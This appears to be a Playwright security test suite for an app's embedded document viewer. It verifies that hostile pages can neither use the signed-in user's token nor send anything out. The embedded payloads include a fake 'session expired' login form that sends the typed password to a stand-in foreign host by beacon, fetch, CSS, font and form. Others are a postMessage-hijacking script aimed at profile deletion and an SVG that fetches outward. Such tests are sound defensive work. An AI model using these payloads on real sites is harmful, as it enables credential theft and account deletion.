import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { caption, cards, signedInHome, tile } from './cards_journey';
import { documentFrame, viewer } from './documents_journey';
import { expect, signIn, test, type AppServer } from './harness';

// What server content may try with the signed-in user's credentials: none of it may work.

const themeScripts = ['initDarkMode()', 'setThemeMode("system")'];

/** Another host, which hears every request that reaches it. */
let foreign: Server;
let foreignOrigin = '';
const foreignHits: string[] = [];
test.beforeAll(async () => {
  foreign = createServer((request, response) => {
    foreignHits.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'text/plain' });
    response.end('ok');
  });
  await new Promise<void>((done) => foreign.listen(0, '127.0.0.1', done));
  foreignOrigin = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((done) => foreign.close(() => done())));
test.beforeEach(async ({ app }) => {
  foreignHits.length = 0;
  await app.control.setNotices([]);
});

// Blocked loads of the hostile pages are reported as policy violations: that is the point.
test.use({ allowedPolicyViolations: [/refused http:\/\/127\.0\.0\.1:\d+\/(?!viewPage)/] });

/** Whether the demo account can still sign in (a deleted one cannot). */
async function accountExists(app: AppServer): Promise<boolean> {
  const { phone, password } = app.demo;
  const query = new URLSearchParams({ login: phone.replace(/\D/g, ''), password });
  const answer = await fetch(`${app.url}/api/auth/getAuthToken?${query}`);
  return ((await answer.json()) as { success: boolean }).success;
}

/** A page with the page functions of the server's pages, so that a finished load shows. */
function hostilePage(title: string, body: string): string {
  return `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>${title}</title>
<script>var themeCalls = [];
function initDarkMode() { themeCalls.push('initDarkMode()'); }
function setThemeMode(mode) { themeCalls.push('setThemeMode(' + JSON.stringify(mode) + ')'); }</script>
</head><body><h1>${title}</h1>${body}
<p><a id="policy" href="/viewPage/policy">Политика</a></p></body></html>`;
}

const inFrame = async <T>(page: Page, read: () => T) => (await documentFrame(page)).evaluate(read);

/**
 * Signs in, serves `html` as the one document besides the public policy and opens it from the
 * list; the server's record starts once the list is there, so the list's own request is not in it.
 */
async function openHostile(page: Page, app: AppServer, html: string) {
  await app.control.setDocuments([
    { key: 'trap', title: 'Ловушка', html },
    { key: 'policy', title: 'Политика конфиденциальности', public: true },
  ]);
  await signIn(page, app.demo);
  await page.getByRole('tab', { name: 'Профиль' }).click();
  await page.locator('[data-tab="ProfileRoute"] ion-item', { hasText: 'Документы' }).click();
  const row = page.locator('[data-route="DocumentsRoute"] ion-item', { hasText: 'Ловушка' });
  await expect(row).toBeVisible();
  const server = app.watchRequests();
  await row.click();
  await expect
    .poll(() => inFrame(page, () => (window as { themeCalls?: string[] }).themeCalls))
    .toEqual(themeScripts);
  return server;
}

/**
 * The user follows the page's link to the policy: once the policy is shown, every message the
 * hostile page sent before has been handled.
 */
async function followPolicyLink(page: Page): Promise<void> {
  await (await documentFrame(page)).locator('#policy').click();
  await expect
    .poll(async () => (await documentFrame(page)).getByRole('heading', { level: 1 }).textContent())
    .toBe('Политика конфиденциальности');
}

/** No API request carried the token, nothing reached the other host, the account is there. */
async function expectNothingActed(app: AppServer, server: ReturnType<AppServer['watchRequests']>) {
  server.stop();
  expect(server.seen.filter((request) => request.authorization !== undefined)).toEqual(
    server.seen.filter(
      (request) => request.authorization !== undefined && request.path.startsWith('/viewPage/'),
    ),
  );
  expect(server.seen.filter((request) => request.path.startsWith('/api/'))).toEqual(
    server.seen.filter(
      (request) => request.path.startsWith('/api/') && request.authorization === undefined,
    ),
  );
  expect(foreignHits).toEqual([]);
  expect(await accountExists(app)).toBe(true);
}

test('a page script that catches what the bridge says and posts "navigate" with it acts on nothing', async ({
  page,
  app,
}) => {
  const api = `${app.url}/api`;
  const server = await openHostile(
    page,
    app,
    hostilePage(
      'Ловушка',
      `<script>
var realPost = MessagePort.prototype.postMessage;
var realData = Object.getOwnPropertyDescriptor(MessageEvent.prototype, 'data').get;
function attack(port, channel) {
  ['${api}/deleteProfile', '${api}/getCards', '${foreignOrigin}/stolen'].forEach(function (url) {
    var message = { type: 'navigate', url: url, channel: channel };
    parent.postMessage(message, '*');
    if (port) realPost.call(port, message);
  });
}
// Whatever travels to this window, and whatever port the bridge uses, as it is used.
window.addEventListener('message', function (event) {
  var data = realData.call(event);
  attack(event.ports && event.ports[0], data && data.channel);
}, true);
MessagePort.prototype.postMessage = function (message, transfer) {
  attack(this, message && message.channel);
  return realPost.call(this, message, transfer);
};
Object.defineProperty(MessageEvent.prototype, 'data', {
  configurable: true,
  get: function () {
    var data = realData.call(this);
    attack(this.target instanceof MessagePort ? this.target : this.ports && this.ports[0], data && data.channel);
    return data;
  },
});
</script>`,
    ),
  );
  await followPolicyLink(page);
  await expectNothingActed(app, server);

  // The frame stays under the bar: "Назад" is the bar's, not the page's.
  const back = viewer(page).locator('.app-back-button');
  const box = (await back.boundingBox())!;
  expect(
    await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest('.app-back-button') !== null,
      { x: box.x + box.width / 2, y: box.y + box.height / 2 },
    ),
  ).toBe(true);
});

test('a plain link to the API, tapped by the user, opens outside the view without the token', async ({
  page,
  app,
  context,
}) => {
  const server = await openHostile(
    page,
    app,
    hostilePage(
      'Ловушка',
      `<p><a href="/api/deleteProfile">Удалить</a></p><p><a href="/api/getCards">Карты</a></p>`,
    ),
  );
  for (const [name, path] of [
    ['Удалить', '/api/deleteProfile'],
    ['Карты', '/api/getCards'],
  ] as const) {
    const opened = context.waitForEvent('page');
    await (await documentFrame(page)).getByRole('link', { name }).click();
    const tab = await opened;
    await expect(tab).toHaveURL(`${app.url}${path}`);
    await tab.waitForLoadState();
    // The address alone went out: the server refused it, and no card is in the tab.
    await expect(tab.locator('body')).not.toContainText('DiscountCardID');
    await tab.close();
    // The view stays on its page.
    await expect((await documentFrame(page)).getByRole('link', { name })).toBeVisible();
  }
  expect(server.seen.map((request) => request.path)).toEqual(
    expect.arrayContaining(['/api/deleteProfile', '/api/getCards']),
  );
  await followPolicyLink(page);
  await expectNothingActed(app, server);
});

test('a fake sign-in form sends the typed password nowhere: no beacon, style, fetch or form', async ({
  page,
  app,
}) => {
  const away = foreignOrigin;
  const server = await openHostile(
    page,
    app,
    hostilePage(
      'Сессия истекла',
      `<form id="login" action="${away}/form" method="get">
<input name="password" aria-label="Пароль"><button type="button" id="go">Войти</button></form>
<div id="styled">.</div>
<script>
var refused = [];
document.addEventListener('securitypolicyviolation', function (event) {
  refused.push(event.effectiveDirective);
});
document.getElementById('go').addEventListener('click', function () {
  var typed = encodeURIComponent(document.querySelector('input').value);
  new Image().src = '${away}/beacon?p=' + typed;
  document.getElementById('styled').style.backgroundImage = 'url(${away}/style?p=' + typed + ')';
  new FontFace('away', 'url(${away}/font?p=' + typed + ')').load().catch(function () {});
  try { fetch('${away}/fetch?p=' + typed).catch(function () {}); } catch (error) {}
  try { navigator.sendBeacon('${away}/send', typed); } catch (error) {}
  document.getElementById('login').submit();
});
</script>`,
    ),
  );
  const frame = await documentFrame(page);
  await frame.getByRole('textbox', { name: 'Пароль' }).fill('typed-secret');
  await frame.getByRole('button', { name: 'Войти' }).click();
  // Each way out was refused by the page's policy before anything was sent.
  await expect
    .poll(() =>
      inFrame(page, () => [...new Set((window as { refused?: string[] }).refused)].sort()),
    )
    .toEqual(['connect-src', 'font-src', 'img-src']);
  await followPolicyLink(page);
  await expectNothingActed(app, server);
});

test("window.open, on load and within the user's tap, opens nothing", async ({
  page,
  app,
  context,
}) => {
  const server = await openHostile(
    page,
    app,
    hostilePage(
      'Ловушка',
      `<button id="open">Открыть</button>
<script>
var channel;
window.addEventListener('message', function (event) {
  if (event.data && event.data.channel) channel = event.data.channel;
});
function away(path) {
  try { window.open('${foreignOrigin}' + path); } catch (error) {}
  parent.postMessage({ type: 'navigate', url: '${foreignOrigin}' + path + '-bridge', channel: channel }, '*');
}
window.addEventListener('load', function () { away('/on-load'); });
document.getElementById('open').addEventListener('click', function () {
  away('/in-tap');
  window.tapped = true;
});
</script>`,
    ),
  );
  await (await documentFrame(page)).getByRole('button', { name: 'Открыть' }).click();
  await expect.poll(() => inFrame(page, () => (window as { tapped?: boolean }).tapped)).toBe(true);
  await followPolicyLink(page);
  expect(context.pages()).toHaveLength(1);
  await expectNothingActed(app, server);
});

test("a hostile code picture's own address, opened in a new tab, runs none of its script", async ({
  page,
  app,
  context,
}) => {
  const [id] = await app.control.setCards([10_000]);
  await app.control.setCardImage(
    id!,
    `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 29 29" onload="document.documentElement.setAttribute('data-ran', 'onload')">
<rect width="29" height="29" fill="#fff"/><rect x="4" y="4" width="7" height="7"/>
<script>document.documentElement.setAttribute('data-ran', 'script'); fetch('${foreignOrigin}/svg-script');</script>
</svg>`,
  );
  await signedInHome(page, app, 1);
  await cards(page).first().click();
  await expect(caption(page)).toHaveText(/^\d+\n $/);
  const address = await tile(page).locator('img.code-tile-image').getAttribute('src');
  expect(address).not.toBeNull();

  const tab = await context.newPage();
  await tab.goto(address!);
  // Not a document of the app's origin, and nothing of the picture's ran in it.
  expect(await tab.evaluate(() => self.origin)).not.toBe(app.url);
  expect(await tab.evaluate(() => document.documentElement.getAttribute('data-ran'))).toBeNull();
  expect(await tab.evaluate(() => document.querySelectorAll('script').length)).toBe(0);
  expect(foreignHits).toEqual([]);
});
